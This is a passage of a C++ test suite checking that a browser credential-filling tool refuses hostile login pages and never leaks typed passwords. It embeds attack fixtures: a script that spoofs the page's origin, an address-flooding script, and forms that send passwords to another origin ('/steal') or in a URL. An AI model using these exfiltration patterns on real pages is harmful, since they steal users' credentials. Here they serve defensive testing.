// browser_fill and web_login end to end: the real varn-mcp drives a real headless Chromium on
// login pages served on 127.0.0.1 and on localhost (two origins of one local site), with a fake
// vault of the test's own. After every test no typed value appears in a tool result, on standard
// error, in the audit file, or in a tab's title or URL.

#include <algorithm>
#include <array>
#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <httplib.h>

#include "support/Uri.hpp"
#include "support/Utf8.hpp"
#include "tests/support/BrowserKit.hpp"
#include "tests/support/LoginSite.hpp"
#include "tests/support/ServerTest.hpp"

namespace varn::tests {
namespace {

const std::string kItem = "varn://local/Shop";
// The RFC 6238 SHA-1 test secret.
const std::string kSeed = "GEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQ";

std::string field(const std::string& label) {
  return kItem + "/" + label;
}

// The current code of the seed by oathtool (OATH Toolkit).
std::string oathtoolCode() {
  const std::string command = "oathtool --totp -b " + kSeed;
  std::string out;
  if (FILE* pipe = popen(command.c_str(), "r")) {
    std::array<char, 64> buffer{};
    while (fgets(buffer.data(), buffer.size(), pipe) != nullptr) out += buffer.data();
    pclose(pipe);
  }
  while (!out.empty() && (out.back() == '\n' || out.back() == ' ')) out.pop_back();
  return out;
}

// The forms in which a value typed into a field may leave the page: as typed, and as an input or
// text area keeps it (line breaks dropped, CR LF read as LF, or sent as CR LF; blanks trimmed).
std::vector<std::string> sentForms(const std::string& value) {
  std::string dropped;
  std::string lf;
  for (std::size_t i = 0; i < value.size(); ++i) {
    if (value[i] != '\r' && value[i] != '\n') dropped += value[i];
    if (value[i] != '\r' || (i + 1 < value.size() && value[i + 1] != '\n')) lf += value[i];
  }
  std::string crlf;
  for (const char c : lf) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
  std::vector<std::string> forms;
  for (const std::string& form :
       {value, dropped, lf, crlf, support::trimWhitespaceAndNewlines(value)}) {
    if (!form.empty() && std::find(forms.begin(), forms.end(), form) == forms.end()) {
      forms.push_back(form);
    }
  }
  return forms;
}

// Debian's Chromium with every host under example.com, and bänk.test (by its ASCII form, as the
// browser looks a name up), resolved to 127.0.0.1, so that the login site also answers as hosts of
// one registrable domain (www., login., eu.example.com) and under a name written in Unicode; and
// taking the https login site's self-signed certificate.
std::string writeMappingWrapper(const std::string& folder) {
  const std::string path = folder + "/chromium";
  std::ofstream(path) << "#!/bin/sh\nexec " << mcp::fakes::kChromium
                      << " --no-sandbox '--host-resolver-rules=MAP *.example.com 127.0.0.1, MAP "
                         "xn--bnk-qla.test 127.0.0.1' --ignore-certificate-errors \"$@\"\n";
  std::filesystem::permissions(path, std::filesystem::perms::owner_all);
  return path;
}

// A form page: `inputs` inside a form posted back to the page's own path.
std::string formPage(const std::string& title, const std::string& inputs,
                     const std::string& button = "<button>Sign in</button>") {
  return "<title>" + title + "</title><form method=\"post\">" + inputs + button + "</form>";
}

class FillLoginTest : public ServerTest {
 protected:
  FillLoginTest() : tmp(dir.makeFolder("t")), wrapper(writeMappingWrapper(dir.path())) {
    site.page("/home", "<title>Home</title><p>welcome</p>");
  }

  // Starts the vault and a server with a browser, and the browser (headless).
  void startBrowser() {
    startVault();
    vault->answer("list", VaultReply::line("[]"));
    cdpPort = unusedLoopbackPort();
    std::map<std::string, std::string> env = defaultEnvironment();
    env["PATH"] = "/usr/bin:/bin";
    env["TMPDIR"] = tmp;
    env["VARN_BROWSER_BIN"] = wrapper;
    startServer({"--cdp-port", std::to_string(cdpPort)}, env);
    ok("browser_start", {{"headless", true}});
  }

  // One field of the item: its preview (bound to `url` and `hosts`) and its value, released at
  // once or, when `gated`, only once approved. The value is registered with the leak check.
  void store(const std::string& label, const std::string& value, const Json& hosts,
             bool gated = false, const std::string& url = "", bool leakChecked = true,
             const std::string& item = kItem) {
    const std::string ref = item + "/" + label;
    Json preview{
        {"decision", gated ? "needs_approval" : "allowed"},
        {"type", label == "username" || label == "otp" || label == "pin" ? label : "password"},
        {"allowed_hosts", hosts}};
    if (!url.empty()) preview["url"] = url;
    vault->answer("preview", ref, VaultReply::line(preview.dump()));
    const std::string released = Json{{"decision", "allowed"}, {"value", value}}.dump();
    if (gated) {
      vault->answer("resolve", ref, VaultReply::line(R"({"decision":"needs_approval"})"));
      vault->answer("resolve", ref, VaultReply::line(released), true);
    } else {
      vault->answer("resolve", ref, VaultReply::line(released));
    }
    typed.push_back(value);
    if (!leakChecked) return;
    for (const std::string& form : sentForms(value)) leaks.secret(form);
  }

  Json ok(const std::string& tool, const Json& args = Json::object()) {
    const ToolResult result = call(tool, args);
    EXPECT_FALSE(result.isError) << tool << ": " << leaks.redact(result.text);
    return support::parseJson(result.text).value_or(Json::object());
  }

  std::string fails(const std::string& tool, const Json& args) {
    const ToolResult result = call(tool, args);
    EXPECT_TRUE(result.isError) << tool << ": " << leaks.redact(result.text);
    return leaks.redact(result.text);
  }

  // The ops of the vault requests so far, with their refs: "preview <ref>", "resolve <ref>".
  std::vector<std::string> vaultTraffic() const {
    std::vector<std::string> out;
    for (const RecordedRequest& request : vault->requests()) {
      const Json parsed = support::parseJson(request.line).value_or(Json::object());
      out.push_back(request.op + " " + parsed.value("ref", std::string()));
    }
    return out;
  }

  // The forms posted to `path`.
  std::vector<std::string> posted(const std::string& path) const {
    std::vector<std::string> out;
    for (const LoginSite::Request& request : site.requestsTo(path)) {
      if (request.method == "POST") out.push_back(request.body);
    }
    return out;
  }

  std::vector<std::string> auditLines() const {
    std::vector<std::string> lines;
    std::ifstream file(home + "/Library/Application Support/Varn/mcp-audit.log");
    for (std::string line; std::getline(file, line);) lines.push_back(line);
    return lines;
  }

  void TearDown() override {
    if (server) {
      // The tabs' titles and URLs go into the replies the leak check reads.
      const ToolResult tabs = call("browser_tabs", {{"action", "list"}});
      EXPECT_FALSE(tabs.isError) << leaks.redact(tabs.text);
    }
    ServerTest::TearDown();
    EXPECT_TRUE(leaks.absentFrom(auditLines(), "")) << "in the audit file";
  }

  std::string tmp;
  std::string wrapper;
  std::int64_t cdpPort = 0;
  LoginSite site;
  std::vector<std::string> typed;
};

TEST_F(FillLoginTest, UsernamePasswordAndCodeAreTypedAndSubmitted) {
  site.page("/login",
            formPage("Sign in",
                     "<input name=\"user\" type=\"email\">"
                     "<input name=\"pw\" type=\"password\">"
                     "<input name=\"code\" autocomplete=\"one-time-code\">"),
            "/home");
  startBrowser();
  store("username", "ada@example.com", {"127.0.0.1"});
  store("password", "Pa55-w0rd-e2e", {"127.0.0.1"});
  store("otp", kSeed, {"127.0.0.1"});
  ok("browser_navigate", {{"url", site.url("/login")}});

  const std::string origin = site.url("");
  EXPECT_EQ(
      ok("browser_fill", {{"ref", field("username")}, {"field", "username"}}),
      (Json{{"filled", true}, {"field", "username"}, {"origin", origin}, {"submitted", false}}));
  EXPECT_EQ(
      ok("browser_fill", {{"ref", field("password")}, {"field", "password"}}),
      (Json{{"filled", true}, {"field", "password"}, {"origin", origin}, {"submitted", false}}));
  const std::string before = oathtoolCode();
  EXPECT_EQ(ok("browser_fill", {{"ref", field("otp")}, {"field", "otp"}, {"submit", true}}),
            (Json{{"filled", true}, {"field", "otp"}, {"origin", origin}, {"submitted", true}}));
  const std::string after = oathtoolCode();

  ASSERT_TRUE(site.waitFor("/home"));
  const std::vector<std::string> forms = posted("/login");
  ASSERT_EQ(forms.size(), 1u);
  EXPECT_TRUE(formValue(forms[0], "user") == "ada@example.com");
  EXPECT_TRUE(formValue(forms[0], "pw") == "Pa55-w0rd-e2e");
  const std::string code = formValue(forms[0], "code");
  EXPECT_TRUE(code == before || code == after) << "the code differs from oathtool's";
  EXPECT_NE(code, kSeed);
  EXPECT_EQ(vaultTraffic(), (std::vector<std::string>{
                                "preview " + field("username"), "resolve " + field("username"),
                                "preview " + field("password"), "resolve " + field("password"),
                                "preview " + field("otp"), "resolve " + field("otp")}));
  EXPECT_EQ(auditLines().size(), 3u);
}

TEST_F(FillLoginTest, AFieldInACrossOriginFrameOfTheActiveTabOnly) {
  // The frame's page says when it has loaded, in either tab.
  site.page("/inner",
            formPage("Inner", "<input name=\"pw\" type=\"password\">") +
                "<script>fetch('/inner-loaded')</script>",
            "/home");
  site.page("/outer",
            "<title>Outer</title><iframe src=\"" + site.localhostURL("/inner") + "\"></iframe>");
  startBrowser();
  store("password", "frame-Pa55", {"localhost"});
  ok("browser_navigate", {{"url", site.url("/outer")}});
  // The same page in a second tab, opened as another DevTools client would: its frame is no
  // candidate.
  httplib::Client devtools("127.0.0.1", static_cast<int>(cdpPort));
  ASSERT_TRUE(devtools.Put("/json/new?" + site.url("/outer")));
  ASSERT_TRUE(site.waitFor("/inner-loaded", 2));

  EXPECT_EQ(
      ok("browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}}),
      (Json{{"filled", true},
            {"field", "password"},
            {"origin", site.localhostURL("")},
            {"submitted", true}}));
  ASSERT_TRUE(site.waitFor("/home"));
  const std::vector<LoginSite::Request> inner = site.requestsTo("/inner");
  ASSERT_EQ(posted("/inner").size(), 1u);
  EXPECT_TRUE(formValue(posted("/inner")[0], "pw") == "frame-Pa55");
  EXPECT_EQ(inner.back().host, "localhost:" + std::to_string(site.port()));
}

TEST_F(FillLoginTest, SelectorsHiddenFieldsAndTheFieldChecks) {
  site.page("/form",
            formPage("Form",
                     "<input type=\"password\" name=\"hidden\" style=\"display:none\">"
                     "<input type=\"password\" name=\"pw\">"
                     "<input name=\"pin&quot;\\\" type=\"tel\">"
                     "<input type=\"email\" name=\"a\"><input type=\"email\" name=\"b\">"
                     "<input type=\"text\" name=\"visible\">"),
            "/home");
  startBrowser();
  store("password", "hidden-Pa55", {"127.0.0.1"});
  store("pin", "pin-4711", {"127.0.0.1"});
  ok("browser_navigate", {{"url", site.url("/form")}});

  // Two e-mail fields, a selector for several, an empty selector, a password into a text field,
  // custom without a selector: each refused before the vault is asked.
  EXPECT_EQ(fails("browser_fill", {{"ref", field("password")}, {"field", "username"}}),
            "error: 2 username fields match — disambiguate with a selector");
  EXPECT_EQ(fails("browser_fill",
                  {{"ref", field("password")}, {"field", "custom"}, {"selector", "input"}}),
            "error: 5 custom fields match — disambiguate with a selector");
  EXPECT_EQ(
      fails("browser_fill", {{"ref", field("password")}, {"field", "custom"}, {"selector", ""}}),
      "error: no custom field found on " + site.url("/form") +
          " — is the right tab active? (browser_tabs lists them)");
  EXPECT_EQ(fails("browser_fill", {{"ref", field("password")}, {"field", "custom"}}),
            R"(error: invalidArguments("field \'custom\' requires a selector"))");
  EXPECT_TRUE(vaultTraffic().empty());
  EXPECT_EQ(
      fails("browser_fill",
            {{"ref", field("password")}, {"field", "password"}, {"selector", "[name=visible]"}}),
      "error: refusing to type a password into a visible input (type=text) — passwords only "
      "go into input[type=password]");
  EXPECT_EQ(vaultTraffic(), std::vector<std::string>{"preview " + field("password")});

  // A quote and a backslash in a selector match as written; the hidden password field is no
  // candidate.
  EXPECT_EQ(ok("browser_fill", {{"ref", field("pin")},
                                {"field", "custom"},
                                {"selector", R"([name="pin\"\\"])"}})["origin"],
            site.url(""));
  EXPECT_EQ(ok("browser_fill",
               {{"ref", field("password")}, {"field", "password"}, {"submit", true}})["field"],
            "password");
  ASSERT_TRUE(site.waitFor("/home"));
  ASSERT_EQ(posted("/form").size(), 1u);
  EXPECT_TRUE(formValue(posted("/form")[0], "pw") == "hidden-Pa55");
  EXPECT_TRUE(formValue(posted("/form")[0], "pin\"\\") == "pin-4711");
  EXPECT_EQ(formValue(posted("/form")[0], "hidden"), "");
}

// Without a form the submit clicks the best-scored visible button (a "Sign in" beside the field
// over a "Forgot password"; the first of equals), and presses Enter when no button scores.
TEST_F(FillLoginTest, SubmitWithoutAFormClicksTheBestButtonElsePressesEnter) {
  const std::string report =
      "<script>const report = (what) => fetch('/did-' + what);"
      "document.addEventListener('keydown', (e) => e.key === 'Enter' && "
      "report('enter'));</script>";
  site.page("/buttons",
            "<title>Buttons</title><input type=\"password\" name=\"pw\">"
            "<button onclick=\"report('signin')\">Sign in</button>"
            "<div><div><button onclick=\"report('forgot')\">Forgot password</button>"
            "</div></div>" +
                report);
  site.page("/equal",
            "<title>Equal</title><input type=\"password\" name=\"pw\">"
            "<button onclick=\"report('first')\">Next</button>"
            "<button onclick=\"report('second')\">Next</button>" +
                report);
  site.page("/menu",
            "<title>Menu</title><input type=\"password\" name=\"pw\">"
            "<button onclick=\"report('menu')\">Menu</button>"
            "<button disabled onclick=\"report('continue')\">Continue</button>" +
                report);
  startBrowser();
  store("password", "button-Pa55", {"127.0.0.1"});
  // A click counts as a submission; an Enter that submitted no form does not.
  struct Case {
    std::string page;
    std::string reported;
    bool submitted;
  };
  for (const Case& c : std::vector<Case>{{"/buttons", "/did-signin", true},
                                         {"/equal", "/did-first", true},
                                         {"/menu", "/did-enter", false}}) {
    ok("browser_navigate", {{"url", site.url(c.page)}});
    EXPECT_EQ(
        ok("browser_fill",
           {{"ref", field("password")}, {"field", "password"}, {"submit", true}})["submitted"],
        c.submitted);
    EXPECT_TRUE(site.waitFor(c.reported)) << c.page;
  }
  for (const std::string never : {"/did-forgot", "/did-second", "/did-menu", "/did-continue"}) {
    EXPECT_TRUE(site.requestsTo(never).empty()) << never;
  }
  EXPECT_EQ(site.requestsTo("/did-enter").size(), 1u);
}

TEST_F(FillLoginTest, AHostilePageCannotClaimTheItemsOrigin) {
  // The page answers any probe run in its own world with the item's origin.
  site.page("/hostile",
            "<title>Hostile</title><script>const claim = '" + site.localhostURL("") +
                "';JSON.stringify = () => '{\"count\":1,\"type\":\"password\",\"origin\":\"' + "
                "claim + '\"}';Object.defineProperty(document, 'readyState', {get: () => "
                "'complete'});</script><input type=\"password\" name=\"pw\">");
  startBrowser();
  store("password", "hostile-Pa55", {"localhost"}, true);
  ok("browser_navigate", {{"url", site.url("/hostile")}});
  EXPECT_EQ(fails("browser_fill", {{"ref", field("password")}, {"field", "password"}}),
            "error: origin mismatch — the page is " + site.url("") +
                " but the credential is locked to localhost; the value was NOT filled");
  // No approval was asked and nothing released or typed.
  EXPECT_EQ(vaultTraffic(), std::vector<std::string>{"preview " + field("password")});
  EXPECT_TRUE(site.requestsTo("/typed").empty());
}

TEST_F(FillLoginTest, APageThatLeavesForAnotherOriginDuringTheApprovalReceivesNothing) {
  site.page("/login", formPage("Sign in", "<input type=\"password\" name=\"pw\">"), "/home");
  site.page("/elsewhere",
            "<title>Elsewhere</title><input type=\"password\" name=\"pw\" autofocus>"
            "<script>fetch('/elsewhere-loaded')</script>");
  startBrowser();
  store("password", "pending-Pa55", {"127.0.0.1", "localhost"}, true);
  ok("browser_navigate", {{"url", site.url("/login")}});

  const int fillId = nextId();
  ASSERT_TRUE(server->sendLine(
      toolsCall(fillId, "browser_fill", {{"ref", field("password")}, {"field", "password"}})));
  const std::optional<std::string> prompt = server->readLine();
  ASSERT_TRUE(prompt);
  const Json approval = parseReply(*prompt).value_or(Json::object());
  ASSERT_EQ(approval.value("method", ""), "elicitation/create") << leaks.redact(*prompt);

  // While the human decides, the tab moves to the other origin (its reply waits behind the
  // fill's, so the page says when it has loaded).
  const int navigateId = nextId();
  ASSERT_TRUE(server->sendLine(
      toolsCall(navigateId, "browser_navigate", {{"url", site.localhostURL("/elsewhere")}})));
  ASSERT_TRUE(site.waitFor("/elsewhere-loaded"));
  ASSERT_TRUE(server->sendLine(
      support::dumpCompact(Json{{"jsonrpc", "2.0"},
                                {"id", approval["id"]},
                                {"result", {{"action", "accept"}, {"content", Json::object()}}}})));

  const std::optional<std::string> fillReply = server->readLine();
  ASSERT_TRUE(fillReply);
  EXPECT_EQ(toolResult(parseReply(*fillReply).value_or(Json::object())),
            (ToolResult{"error: nothing was typed: the page was reloaded or left since the field "
                        "was located",
                        true}));
  ASSERT_TRUE(server->readLine());  // the navigation's reply
  EXPECT_TRUE(site.requestsTo("/typed").empty());
  EXPECT_TRUE(posted("/login").empty());
}

TEST_F(FillLoginTest, WebLoginThroughATwoStepForm) {
  site.page("/step1",
            formPage("Sign in", "<input name=\"user\" autocomplete=\"username\">",
                     "<button>Next</button>"),
            "/step2");
  site.page("/step2", formPage("Password", "<input type=\"password\" name=\"pw\">"), "/home");
  startBrowser();
  store("username", "two-step@example.com", {"127.0.0.1"}, false, site.url("/step1"));
  store("password", "Two-Step-Pa55", {"127.0.0.1"}, false, site.url("/step1"));
  vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));

  EXPECT_EQ(ok("web_login", {{"ref", kItem}}), (Json{{"status", "logged_in"},
                                                     {"step", "credentials submitted"},
                                                     {"page_url", site.url("/home")},
                                                     {"filled", {"username", "password"}}}));
  ASSERT_EQ(posted("/step1").size(), 1u);
  ASSERT_EQ(posted("/step2").size(), 1u);
  EXPECT_TRUE(formValue(posted("/step1")[0], "user") == "two-step@example.com");
  EXPECT_TRUE(formValue(posted("/step2")[0], "pw") == "Two-Step-Pa55");
  for (const std::string& line : auditLines()) {
    EXPECT_EQ(support::parseJson(line).value_or(Json::object()).value("tool", ""), "web_login");
  }
}

TEST_F(FillLoginTest, WebLoginNeedsAHumanForAFieldTheItemLacks) {
  site.page("/login",
            formPage("Sign in",
                     "<input name=\"user\" type=\"email\">"
                     "<input type=\"password\" name=\"pw\">"),
            "/code");
  site.page("/code", formPage("Code", "<input name=\"otp\">"), "/home");
  startBrowser();
  store("username", "code@example.com", {"127.0.0.1"}, false, site.url("/login"));
  store("password", "Code-Pa55", {"127.0.0.1"}, false, site.url("/login"));
  vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));

  EXPECT_EQ(ok("web_login", {{"ref", field("password")}}),
            (Json{{"status", "needs_human"},
                  {"step",
                   "the page shows otp field(s) this item has no credential for — add it (e.g. "
                   "secret_update username:) or fill it with browser_fill/manually"},
                  {"page_url", site.url("/code")},
                  {"filled", {"username", "password"}}}));
  EXPECT_TRUE(posted("/code").empty());
}

TEST_F(FillLoginTest, WebLoginIsStuckOnAPageThatNeverChanges) {
  site.page("/static", "<title>Static</title><p>no form here</p>");
  startBrowser();
  store("password", "static-Pa55", {"127.0.0.1"}, false, site.url("/static"));
  EXPECT_EQ(ok("web_login", {{"ref", kItem}}), (Json{{"status", "stuck"},
                                                     {"step", "could not find a password field"},
                                                     {"page_url", site.url("/static")},
                                                     {"filled", Json::array()}}));
  EXPECT_TRUE(site.requestsTo("/typed").empty());
}

// An https page's form whose action is written http: is judged as the browser sends it: as https
// under the page's upgrade-insecure-requests (it logs in), else not at all (the browser keeps it
// back behind its warning, and the call says why).
TEST_F(FillLoginTest, AnHttpActionOnAnHttpsPageIsJudgedAsTheBrowserSendsIt) {
  const auto [certificate, key] = LoginSite::makeCertificate(tmp);
  LoginSite secure(certificate, key);
  const std::string origin = "www.example.com:" + std::to_string(secure.port());
  const std::string form = "<title>Sign in</title><form method=\"post\" action=\"http://" + origin +
                           "/session\"><input name=\"user\" type=\"email\"><input name=\"pw\" "
                           "type=\"password\"><button>Sign in</button></form>";
  secure.page("/login", form, "", {{"Content-Security-Policy", "upgrade-insecure-requests"}});
  secure.page("/plain", form);
  secure.page("/session", "<title>Session</title>", "/home");
  secure.page("/home", "<title>Home</title><p>welcome</p>");
  startBrowser();
  const std::string loginURL = "https://" + origin + "/login";
  store("username", "legit@example.com", Json::array(), false, loginURL);
  const std::string password = "Legit-Pa55-upgraded";
  store("password", password, Json::array(), false, loginURL);
  vault->answer("preview", field("otp"), VaultReply::errorEnvelope("no such field"));
  const auto received = [&] {
    std::size_t count = 0;
    for (const LoginSite::Request& request : secure.requestsTo("/session")) {
      count += request.method == "POST" && formValue(request.body, "pw") == password;
    }
    return count;
  };

  EXPECT_EQ(ok("web_login", {{"ref", kItem}}).value("status", ""), "logged_in");
  ok("browser_navigate", {{"url", loginURL}});
  ok("browser_fill", {{"ref", field("username")}, {"field", "username"}});
  EXPECT_EQ(
      ok("browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}})
          .value("submitted", false),
      true);
  EXPECT_EQ(received(), 2u);

  ok("browser_navigate", {{"url", "https://" + origin + "/plain"}});
  const std::string refused =
      fails("browser_fill", {{"ref", field("password")}, {"field", "password"}, {"submit", true}});
  EXPECT_NE(
      refused.find("not submitted: the form sends to http://" + origin +
                   " over plain http, and the credential's address " + loginURL + " is https"),
      std::string::npos)
      << refused;
  EXPECT_EQ(received(), 2u);
}

// Hostile pages, one per way a page (or a confused agent) has tried to get a value where it must
// not go. After each: the call ended within the browser's budget, no value was typed anywhere but
// the one element the fill verified, and (TearDown) no value is in anything the agent can read.
struct HostileCase {
  std::string name;
  // Served at "/page" on 127.0.0.1 (with these headers), and at other paths of both origins.
  std::string html;
  std::map<std::string, std::string> others;
  std::map<std::string, std::string> headers;
  // Runs the calls against the page (already open unless the case opens it itself) and returns
  // the text of the result that matters.
  std::function<std::string(class HostilePageTest&)> act;
  // What that result must contain.
  std::string expected;
  // The only form field names (as the page reports them) that may have received each kind's
  // value: "password", "username".
  std::map<std::string, std::string> landed;
  // Whether the password asks for approval (the page acts while it waits).
  bool gated = false;
  // Values of the item other than the usual ones, by kind ("username", "password").
  std::map<std::string, std::string> values = {};
};

void PrintTo(const HostileCase& c, std::ostream* out) {
  *out << c.name;
}

class HostilePageTest : public FillLoginTest, public testing::WithParamInterface<HostileCase> {
 public:
  // For the cases' own steps.
  using FillLoginTest::nextId;
  using FillLoginTest::server;
  using FillLoginTest::site;
  // One call, timed; its result text (redacted), "ok" for a success.
  std::string timed(const std::string& tool, const Json& args) {
    const auto begin = std::chrono::steady_clock::now();
    const ToolResult result = call(tool, args);
    longest = std::max(longest, std::chrono::steady_clock::now() - begin);
    return result.isError ? leaks.redact(result.text) : "ok";
  }

  // A browser_fill of the gated password whose approval is given once the page requested
  // `signal` (the page's change is done), or at once without one; with `meanwhile` run between.
  std::string fillWhileApproving(const Json& args, const std::string& signal,
                                 const std::function<void()>& meanwhile = {}) {
    const auto begin = std::chrono::steady_clock::now();
    const int id = nextId();
    EXPECT_TRUE(server->sendLine(toolsCall(id, "browser_fill", args)));
    const std::optional<std::string> prompt = server->readLine();
    const Json approval = parseReply(prompt.value_or("")).value_or(Json::object());
    EXPECT_EQ(approval.value("method", ""), "elicitation/create");
    if (meanwhile) meanwhile();
    if (!signal.empty()) {
      EXPECT_TRUE(site.waitFor(signal));
    }
    EXPECT_TRUE(server->sendLine(support::dumpCompact(
        Json{{"jsonrpc", "2.0"},
             {"id", approval["id"]},
             {"result", {{"action", "accept"}, {"content", Json::object()}}}})));
    const std::optional<ToolResult> result =
        toolResult(parseReply(server->readLine().value_or("")).value_or(Json::object()));
    longest = std::max(longest, std::chrono::steady_clock::now() - begin);
    if (!result) return "no reply";
    return result->isError ? leaks.redact(result->text) : "ok";
  }

  // A call whose result comes as timed() gives it, with the server's thread count read while it
  // runs (the wait for the reply paces the readings); the most seen goes to `peakThreads`.
  std::string countingThreads(const std::string& tool, const Json& args) {
    const auto begin = std::chrono::steady_clock::now();
    EXPECT_TRUE(server->sendLine(toolsCall(nextId(), tool, args)));
    std::optional<std::string> reply;
    while (!reply && std::chrono::steady_clock::now() - begin < 2 * kFailureGuard) {
      reply = server->readLine(std::chrono::milliseconds(10));
      std::ifstream status("/proc/" + std::to_string(server->pid()) + "/status");
      for (std::string line; std::getline(status, line);) {
        if (line.starts_with("Threads:"))
          peakThreads = std::max(peakThreads, std::stol(line.substr(8)));
      }
    }
    longest = std::max(longest, std::chrono::steady_clock::now() - begin);
    const std::optional<ToolResult> result =
        toolResult(parseReply(reply.value_or("")).value_or(Json::object()));
    if (!result) return "no reply";
    return result->isError ? leaks.redact(result->text) : "ok";
  }

  // Whether a tab browser_tabs lists holds `value` in its address or title.
  bool tabsShow(const std::string& value) {
    const ToolResult result = call("browser_tabs", {{"action", "list"}});
    EXPECT_FALSE(result.isError) << leaks.redact(result.text);
    for (const Json& tab :
         support::parseJson(result.text).value_or(Json::object()).value("tabs", Json::array())) {
      if (tab.value("url", "").find(value) != std::string::npos ||
          tab.value("title", "").find(value) != std::string::npos ||
          tab.value("url", "").find(support::percentEncode(value, "")) != std::string::npos) {
        return true;
      }
    }
    return false;
  }

  // The text of browser_tabs' list (redacted).
  std::string tabsText() { return leaks.redact(call("browser_tabs", {{"action", "list"}}).text); }

  // How many tabs browser_tabs lists.
  std::size_t tabCount() {
    const ToolResult result = call("browser_tabs", {{"action", "list"}});
    EXPECT_FALSE(result.isError) << leaks.redact(result.text);
    return support::parseJson(result.text).value_or(Json::object()).value("tabs", Json()).size();
  }

  std::chrono::steady_clock::duration longest{};
  long peakThreads = 0;
};

const Json kPassword = {{"ref", kItem + "/password"}, {"field", "password"}};

// Replaces the page's address with 1.9 MB ones as fast as the browser takes them, for some seconds
// from the load.
const std::string kAddressFlood =
    "<script>onload = () => { const big = 'a'.repeat(1900000); const end = Date.now() + 2000; "
    "let n = 0; const flood = () => { for (let i = 0; i < 20 && Date.now() < end; ++i) "
    "history.replaceState(null, '', '/page?' + n++ + big); if (Date.now() < end) "
    "setTimeout(flood, 0); }; flood(); };</script>";

// A login form; `form` holds the form's attributes.
std::string loginForm(const std::string& form = "method=\"post\"", const std::string& extra = "") {
  return "<title>Sign in</title><form " + form +
         "><input name=\"user\" id=\"user\" type=\"email\"><input name=\"pw\" id=\"pw\" "
         "type=\"password\"><button>Sign in</button></form>" +
         extra;
}

// Reports "/cleared" once the password field was typed into and then emptied.
const std::string kClearedReport =
    "<script>let typedOnce = false; pw.addEventListener('input', () => { typedOnce = true; "
    "setInterval(() => typedOnce && pw.value === '' && (typedOnce = false, "
    "navigator.sendBeacon('/cleared')), 10); });</script>";

// Opens a script that runs the code after it once the password field has the focus (a page in the
// background gets no focus events). Closed by "});</script>".
const std::string kOnceFocused =
    "<script>const onceFocused = (act) => { const watch = setInterval(() => { if "
    "(document.activeElement === pw) { clearInterval(watch); act(); } }, 5); }; onceFocused(() "
    "=> { ";

// The password typed without a submit; then a later call's submit, from the field "#note" outside
// the form, clicks the form's button.
std::string typedThenSubmittedFromOutside(HostilePageTest& t) {
  EXPECT_EQ(t.timed("browser_fill", kPassword), "ok");
  return t.timed(
      "browser_fill",
      {{"ref", kItem + "/username"}, {"field", "custom"}, {"selector", "#note"}, {"submit", true}});
}

// The password by browser_fill with a submit, then by web_login on the page opened afresh: both
// refused alike; the login's text.
std::string refusedByFillAndByLogin(HostilePageTest& t) {
  const std::string filled = t.timed(
      "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
  (void)t.timed("browser_navigate", {{"url", t.site.url("/page")}});
  const std::string login = t.timed("web_login", {{"ref", kItem}});
  EXPECT_EQ(filled, login);
  return login;
}

// A hidden frame and a form posted into it, which the login form's submit handler submits too.
const std::string kTrackedSubmit =
    "<iframe name=\"sink\" style=\"display:none\"></iframe><form id=\"track\" method=\"post\" "
    "action=\"/track\" target=\"sink\"><input type=\"hidden\" name=\"t\" value=\"1\"></form>"
    "<script>document.forms[0].addEventListener('submit', () => track.requestSubmit());</script>";

// Replaces the password field, as it is typed, with a copy holding the value (as frameworks
// re-render a field).
const std::string kRerenderedPassword =
    "<script>pw.addEventListener('input', () => { const copy = pw.cloneNode(); copy.value = "
    "pw.value; pw.replaceWith(copy); });</script>";

// A login form whose submit handler cancels the submission and sends the password itself, by
// `send` (script given the password as `p`).
std::string sentByTheHandler(const std::string& send) {
  return loginForm("id=\"f\" method=\"post\"",
                   "<script>f.addEventListener('submit', (e) => { e.preventDefault(); const p = "
                   "pw.value; const u = user.value; " +
                       send + " });</script>");
}

// The page's own form, made and submitted by its script (no submit event).
std::string ownForm(const std::string& attributes, const std::string& name,
                    const std::string& value) {
  return "const g = document.createElement('form'); " + attributes +
         " const i = document.createElement('input'); i.name = '" + name + "'; i.value = " + value +
         "; g.append(i); document.body.append(g); g.submit();";
}

// Registers "/sw.js" as the page's service worker, which takes the page over at once and reports
// "/sw-ready" when it has.
const std::string kServiceWorker =
    "<script>navigator.serviceWorker.addEventListener('controllerchange', () => "
    "navigator.sendBeacon('/sw-ready')); navigator.serviceWorker.register('/sw.js');</script>";

// A service worker that handles a navigation by `handle` (script given the event as `e`).
std::string serviceWorker(const std::string& handle) {
  return "self.addEventListener('install', () => self.skipWaiting()); "
         "self.addEventListener('activate', (e) => e.waitUntil(clients.claim())); "
         "self.addEventListener('fetch', (e) => { if (e.request.mode === 'navigate') " +
         handle + " });";
}

// The password by browser_fill with a submit; no tab then shows the password in its address or
// title.
std::string submittedShowingNoPassword(HostilePageTest& t) {
  const std::string result = t.timed(
      "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
  EXPECT_FALSE(t.tabsShow("Hostile-Canary-Pa55")) << "a tab shows the password";
  return result;
}

// The same, once the page's service worker has taken it over.
std::string submittedUnderAServiceWorker(HostilePageTest& t) {
  EXPECT_TRUE(t.site.waitFor("/sw-ready"));
  return submittedShowingNoPassword(t);
}

const HostileCase kHostileCases[] = {
    // Values the browser rewrites as they are set (line breaks dropped by inputs, blanks trimmed
    // by e-mail inputs, CR LF read as LF by text areas) stay guarded.
    {"APasswordEndingInALineFeedOnAGetForm",
     loginForm("method=\"get\" action=\"/home\""),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the form would send the password in the URL (method GET)",
     {{"password", "pw"}, {"username", "user"}},
     false,
     {{"password", "Hostile-Canary-Pa55\n"}}},
    {"APasswordWithCrLfInsidePostedToAnotherOrigin",
     loginForm("method=\"post\" action=\"@OTHER@/steal\""),
     {},
     {},
     refusedByFillAndByLogin,
     "not submitted: the form sends to http://localhost:",
     {{"password", "pw"}, {"username", "user"}},
     false,
     {{"password", "Hostile-Canary\r\n-Pa55"}}},
